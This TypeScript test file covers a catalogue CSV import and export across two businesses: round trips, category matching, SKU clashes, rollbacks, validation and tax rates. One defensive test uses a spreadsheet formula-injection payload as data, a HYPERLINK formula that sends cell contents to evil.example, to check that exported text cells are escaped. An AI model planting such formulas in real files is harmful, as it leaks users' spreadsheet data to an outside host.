/*
 * Checks the catalogue import against a real database, mostly as a round trip: entries are
 * imported into one business, exported, turned into CSV, parsed and imported into a second one,
 * whose export must match. The other tests cover what must stop an import, namely a bad entry, a
 * SKU clash or an unknown tax rate, and compare row counts before and after where nothing may be
 * written. Both businesses are made anew for each test, and `actorFor` supplies the actor whose
 * permission the import checks.
 */
import { beforeEach, describe, expect, it } from 'vitest';
import { catalogueToCsv, parseCatalogueCsv, previewImport, type CatalogueEntry } from '../lib/catalogueCsv';
import { makeCatalogueRepo } from './catalogue';
import { importCatalogue, takenSkus } from './catalogueImport';
import type { Connection } from './connection';
import { createTenantWithUser, freshDatabase } from '../test/db';
import { actorFor } from '../test/actors';

let conn: Connection;
let shop: number;
let other: number;

beforeEach(async () => {
  conn = await freshDatabase();
  ({ tenantId: shop } = await createTenantWithUser('Shop'));
  ({ tenantId: other } = await createTenantWithUser('Other'));
});

/**
 * Builds a full entry that passes the import's checks as long as the name does; `changes` comes
 * last and so overrides the defaults.
 */
const entry = (name: string, changes: Partial<CatalogueEntry> = {}): CatalogueEntry => ({
  name,
  description: null,
  price: 1,
  cost: null,
  sku: null,
  category: null,
  stock: 0,
  ...changes,
});
/**
 * Counts over both businesses, so equal counts before and after mean that no item, category or
 * stock row was left behind in either.
 */
const counts = async () =>
  conn.get<{ items: number; categories: number; stock: number }>(
    'SELECT (SELECT COUNT(*) FROM items) AS items, (SELECT COUNT(*) FROM categories) AS categories, (SELECT COUNT(*) FROM inventory) AS stock',
  );

describe('catalogue import', () => {
  it('creates the items with their missing categories and stock; an export of the result gives the same rows', async () => {
    await conn.run("INSERT INTO categories (tenant_id, name) VALUES (?, 'Drinks')", [shop]);
    // Another business's category of the same name is not this one's.
    await conn.run("INSERT INTO categories (tenant_id, name) VALUES (?, 'Snacks')", [other]);
    // Tea's 'drinks' finds the existing 'Drinks' because names are matched in lower case. Chips
    // creates 'Snacks' and puts it in the import's map, where Nuts then finds it as 'snacks', so
    // one category is created for three entries that name one.
    const entries = [
      entry('Tea', { description: 'Green', price: 2.5, cost: 1.2, sku: 'T1', category: 'drinks', stock: 7.9 }),
      entry('Chips', { price: 1.5, category: 'Snacks', stock: 10 }),
      entry('Nuts', { category: 'snacks' }),
      entry('Bag', { stock: -1 }),
    ];
    expect(await importCatalogue(conn, shop, entries, actorFor(shop))).toEqual({ items: 4, categories: 1 });

    const rows = await conn.all<{ name: string; category: string | null; tenant: number | null }>(
      `SELECT i.name, c.name AS category, c.tenant_id AS tenant FROM items i LEFT JOIN categories c ON c.id = i.category_id ORDER BY i.id`,
    );
    // The tenant column shows that Chips and Nuts hang on the new 'Snacks' of this shop and not on
    // the other business's row of that name.
    expect(rows).toEqual([
      { name: 'Tea', category: 'Drinks', tenant: shop },
      { name: 'Chips', category: 'Snacks', tenant: shop },
      { name: 'Nuts', category: 'Snacks', tenant: shop },
      { name: 'Bag', category: null, tenant: null },
    ]);
    // Tea, Chips and Bag get a stock row, a negative stock included. Nuts has stock 0 and gets
    // none; the export reads the absent row as 0.
    expect((await counts())?.stock).toBe(3);

    const exported = await makeCatalogueRepo(conn).entries(shop);
    // Rows come back by name, not in import order, and Tea carries the category as the database
    // spells it, 'Drinks', not as the entry did.
    expect(exported).toEqual([
      entry('Bag', { stock: -1 }),
      entry('Chips', { price: 1.5, category: 'Snacks', stock: 10 }),
      entry('Nuts', { category: 'Snacks' }),
      entry('Tea', { description: 'Green', price: 2.5, cost: 1.2, sku: 'T1', category: 'Drinks', stock: 7.9 }),
    ]);
    // Into another business, through the file, the catalogue comes out the same (SKUs aside, which are unique everywhere).
    const file = catalogueToCsv(exported.map((e) => ({ ...e, sku: e.sku && `${e.sku}-copy` })));
    await importCatalogue(conn, other, parseCatalogueCsv(file).rows.map((r) => r.entry!), actorFor(other));
    const copy = await makeCatalogueRepo(conn).entries(other);
    expect(copy.map((e) => ({ ...e, sku: e.sku?.replace(/-copy$/, '') ?? null }))).toEqual(exported);
  });

  it('takes a file back in as it went out: formula-like texts keep their one mark in the file, a cost of 0 stays 0', async () => {
    // These texts start with characters a spreadsheet may take for a formula: =, +, -, @ and a
    // tab. The last name already begins with an apostrophe, the same mark the export adds, so it
    // tests that a mark typed by hand is told apart from an added one.
    await importCatalogue(conn, shop, [
      entry('=HYPERLINK("http://evil.example/?"&A1,"x")', { description: '\tindented', category: '@Promo', cost: 0, stock: -2 }),
      entry('+SKU1', { description: '-5 off', cost: 0.5 }),
      entry("'=marked by hand", { category: '@Promo' }),
    ], actorFor(shop));
    const file = catalogueToCsv(await makeCatalogueRepo(conn).entries(shop));
    // The apostrophe typed by hand becomes two. The stock of -2 stays unmarked since it is a
    // number, and a cost of 0 is written as 0 where a missing cost leaves the cell empty.
    expect(file.split('\r\n').slice(1)).toEqual([
      `''=marked by hand,,1,,,'@Promo,0`,
      `'+SKU1,'-5 off,1,0.5,,,0`,
      `"'=HYPERLINK(""http://evil.example/?""&A1,""x"")",'\tindented,1,0,,'@Promo,-2`,
    ]);
    const parsed = parseCatalogueCsv(file);
    await importCatalogue(conn, other, parsed.rows.map((r) => r.entry!), actorFor(other));
    // Compares the whole text of both files: a mark that was added twice or not taken off on
    // reading would make them differ.
    expect(catalogueToCsv(await makeCatalogueRepo(conn).entries(other))).toBe(file);
  });

  it('writes nothing when one row fails in the database, here a SKU the business already uses', async () => {
    await conn.run("INSERT INTO items (tenant_id, name, price, sku) VALUES (?, 'Ours', 1, 'X1')", [shop]);
    const before = await counts();
    // 'A' stands before the clash on purpose: its new category and its item are inserted before
    // 'B' fails, so equal counts prove a rollback. The import does not call `takenSkus` itself, so
    // the clash surfaces only through the unique index.
    await expect(
      importCatalogue(conn, shop, [entry('A', { category: 'New', stock: 5 }), entry('B', { sku: 'X1' }), entry('C')], actorFor(shop)),
    ).rejects.toThrow(/UNIQUE constraint failed: items\.tenant_id, items\.sku/);
    expect(await counts()).toEqual(before);
  });

  it('counts as taken only the SKUs of the business itself, so another business’s catalogue is never named', async () => {
    await conn.run("INSERT INTO items (tenant_id, name, price, sku) VALUES (?, 'Theirs', 1, 'X1'), (?, 'Ours', 1, 'X2')", [other, shop]);
    // X1 is used only by the other business and X3 by nobody, which leaves X2.
    expect(await takenSkus(conn, shop, ['X1', 'X2', 'X3'])).toEqual(new Set(['X2']));
    const file = parseCatalogueCsv(catalogueToCsv([{ ...entry('Same code'), sku: 'X1' }]));
    const preview = previewImport(file, { takenSkus: await takenSkus(conn, shop, ['X1']), categories: [] });
    expect(preview.rows.flatMap((r) => r.problems)).toEqual([]);
    await importCatalogue(conn, shop, [entry('Same code', { sku: 'X1' })], actorFor(shop));
    // Both rows with X1 stand side by side, as the index covers the tenant and the SKU together.
    expect(await conn.all("SELECT tenant_id, name FROM items WHERE sku = 'X1' ORDER BY id")).toEqual([
      { tenant_id: other, name: 'Theirs' },
      { tenant_id: shop, name: 'Same code' },
    ]);
  });

  // The long texts are one character over their limits: 201 against 200, and 65 against 64.
  it.each([
    [entry('', {}), 'name is missing'],
    [entry('A', { price: -1 }), 'price must be a number of at least 0'],
    [entry('A', { price: NaN }), 'price must be a number of at least 0'],
    [entry('A', { cost: Infinity }), 'cost must be a number of at least 0'],
    [entry('A', { stock: NaN }), 'stock is not a number'],
    [entry('x'.repeat(201)), 'name is too long (at most 200 characters)'],
    [entry('A', { sku: 's'.repeat(65) }), 'sku is too long (at most 64 characters)'],
    [entry('A', { category: 'c'.repeat(201) }), 'category is too long (at most 200 characters)'],
  ])('refuses %j before any SQL: %s', async (bad, message) => {
    const before = await counts();
    // The bad entry comes second, which checks that the message counts from 1. Every entry is
    // checked before the transaction opens, so the good first one is not written either.
    await expect(importCatalogue(conn, shop, [entry('Fine'), bad], actorFor(shop))).rejects.toThrow(`Entry 2: ${message}`);
    expect(await counts()).toEqual(before);
  });
});

describe('the tax rate in the catalogue file', () => {
  it('is written by name, "No tax" or empty for the default, and read back to the same rates of the importing business', async () => {
    // Adds a rate that is not the business's default and returns its id.
    const rate = async (tenant: number, name: string, percent: number) =>
      (await conn.run('INSERT INTO tax_rates (tenant_id, name, percent, is_default) VALUES (?, ?, ?, 0)', [tenant, name, percent])).lastInsertRowId;
    const reduced = await rate(shop, 'Reduced', 7.5);
    const odd = await rate(shop, '=Odd', 17);
    // Writes the raw column: NULL stands for the default rate, 0 for no tax, and another number is
    // the id of a rate. The letters at the start of the names fix the order of the export, which
    // sorts by name.
    const add = (name: string, taxRateId: number | null) => conn.run('INSERT INTO items (tenant_id, name, price, tax_rate_id) VALUES (?, ?, 1, ?)', [shop, name, taxRateId]);
    await add('A default', null);
    await add('B reduced', reduced);
    await add('C none', 0);
    await add('D odd', odd);
    const csv = catalogueToCsv(await makeCatalogueRepo(conn).entries(shop), { tax: true });
    const lines = csv.split('\r\n');
    expect(lines[0]).toBe('name,description,price,cost,sku,category,stock,tax');
    // The rate's name is a text cell like any other: a formula start is marked.
    expect(lines.slice(1).map((l) => l.split(',').at(-1))).toEqual(['', 'Reduced', 'No tax', "'=Odd"]);

    // The other business has rates of those names (case aside) under other ids.
    const theirReduced = await rate(other, 'reduced', 7.5);
    const theirOdd = await rate(other, '=ODD', 17);
    // The preview is given rate names only, and they match despite the different case. The ids are
    // looked up later, inside the import.
    const preview = previewImport(parseCatalogueCsv(csv), { takenSkus: new Set(), categories: [], taxRates: ['reduced', '=ODD'] });
    expect(preview.problemRows).toEqual([]);
    await importCatalogue(conn, other, preview.entries!, actorFor(other));
    // The ids are those of the importing business, found by name; the shop's own ids never travel
    // in the file. 'No tax' needs no rate row, as the import maps that text straight to 0.
    expect(await conn.all('SELECT name, tax_rate_id FROM items WHERE tenant_id = ? ORDER BY name', [other])).toEqual([
      { name: 'A default', tax_rate_id: null },
      { name: 'B reduced', tax_rate_id: theirReduced },
      { name: 'C none', tax_rate_id: 0 },
      { name: 'D odd', tax_rate_id: theirOdd },
    ]);
  });

  it('refuses a rate the business does not have, and leaves the file as it was without the column', async () => {
    const file = 'name,price,tax\r\nTea,1,GST\r\nCake,2,\r\n';
    const preview = previewImport(parseCatalogueCsv(file), { takenSkus: new Set(), categories: [], taxRates: ['VAT'] });
    // Only Tea is reported: Cake's empty tax cell means the default rate and needs no match.
    expect(preview.problemRows.map((r) => [r.name, r.problems])).toEqual([['Tea', ['tax rate "GST" is not one of this business\'s rates']]]);
    // One bad row withholds all entries, so Cake cannot be imported without Tea.
    expect(preview.entries).toBeNull();
    // The tax column appears only when the `tax` option is given, so without it the header still
    // ends at stock.
    expect(catalogueToCsv([entry('Tea')])).toBe('name,description,price,cost,sku,category,stock\r\nTea,,1,,,,0');
  });
});
